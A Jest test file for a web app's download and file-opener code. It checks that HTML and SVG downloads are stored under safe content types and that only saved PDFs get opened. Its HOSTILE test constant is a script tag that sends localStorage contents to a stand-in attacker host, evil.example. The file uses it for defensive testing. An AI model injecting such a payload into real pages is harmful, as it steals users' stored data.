import { withScriptedServer } from '@/test/scripted_server';

// The browser side: the files it keeps and what a tap on a download's notification opens.
jest.mock('../files', () => jest.requireActual('../files/index.ts'));

/**
 * The opener imports the same real module through the mock above, so a file stored here is one
 * that the opener can find.
 */
const webFiles = jest.requireActual<typeof import('../files/index')>('../files/index.ts');
const { fileOpener } = jest.requireActual<typeof import('./index')>('./index.ts');

const server = withScriptedServer();
const anyAddress = (): boolean => true;
const HOSTILE = '<script>fetch("https://evil.example/?" + JSON.stringify(localStorage))</script>';

const opened: string[] = [];
let openSpy: jest.SpyInstance | undefined;
// React Native's URL has no blob URLs of its own under Jest: name each blob by its type.
const blobUrls = { create: URL.createObjectURL, revoke: URL.revokeObjectURL };

beforeAll(() => {
  URL.createObjectURL = (blob: Blob) => `blob:${blob.type}`;
  URL.revokeObjectURL = () => {};
});

afterAll(() => {
  URL.createObjectURL = blobUrls.create;
  URL.revokeObjectURL = blobUrls.revoke;
});

beforeEach(() => {
  opened.length = 0;
  // spyOn needs an existing function to replace, so one is put in place where the environment's
  // window has none.
  if (typeof window.open !== 'function') window.open = () => null;
  openSpy = jest.spyOn(window, 'open').mockImplementation((url) => {
    opened.push(String(url));
    return null;
  });
});

afterEach(() => openSpy?.mockRestore());

describe('downloads on the web', () => {
  it.each([
    ['receipt-1.pdf', 'text/html', 'application/pdf'],
    ['receipt-2.PDF', 'application/pdf', 'application/pdf'],
    ['notes.html', 'text/html', 'application/octet-stream'],
    ['image.svg', 'image/svg+xml', 'application/octet-stream'],
    ['page', 'text/html', 'application/octet-stream'],
  ])('%s served as %s is kept as %s', async (name, served, kept) => {
    server.reply(`/files/${name}`, { raw: HOSTILE, contentType: served });
    const path = `${webFiles.files.documentsDirectory()}/${name}`;
    const { status } = await webFiles.files.download(
      `${server.url}/files/${name}`,
      path,
      anyAddress,
    );
    expect(status).toBe(200);
    expect(webFiles.storedFileOf(path)?.type).toBe(kept);
    expect(await webFiles.storedFileOf(path)?.text()).toBe(HOSTILE);
  });

  it.each(['text/html', 'image/svg+xml', 'application/pdf'])(
    "the viewer's copy of a document served as %s is kept as a PDF",
    async (served) => {
      server.reply('/files/shown-in-view', { raw: HOSTILE, contentType: served });
      const path = `${webFiles.files.temporaryDirectory()}/shown-in-view`;
      const { status } = await webFiles.files.fetchToFile(
        `${server.url}/files/shown-in-view`,
        path,
        anyAddress,
      );
      expect(status).toBe(200);
      expect(webFiles.storedFileOf(path)?.type).toBe('application/pdf');
    },
  );

  it('a tap opens a saved PDF, and never shows a file of another type', async () => {
    for (const [name, type] of [
      ['shown.pdf', 'application/pdf'],
      ['kept.html', 'text/html'],
    ]) {
      server.reply(`/files/${name}`, { raw: HOSTILE, contentType: type });
      await webFiles.files.download(
        `${server.url}/files/${name}`,
        `${webFiles.files.documentsDirectory()}/${name}`,
        anyAddress,
      );
    }
    // The opened document's URL is freed a minute later.
    jest.useFakeTimers({ doNotFake: ['nextTick', 'setImmediate', 'queueMicrotask'] });
    await fileOpener.open(`${webFiles.files.documentsDirectory()}/kept.html`);
    expect(opened).toEqual([]);
    await fileOpener.open(`${webFiles.files.documentsDirectory()}/shown.pdf`);
    expect(opened).toHaveLength(1);
    expect(opened[0]).toBe('blob:application/pdf');
    await fileOpener.open(`${webFiles.files.documentsDirectory()}/never-saved.pdf`);
    expect(opened).toHaveLength(1);
    jest.useRealTimers();
  });
});
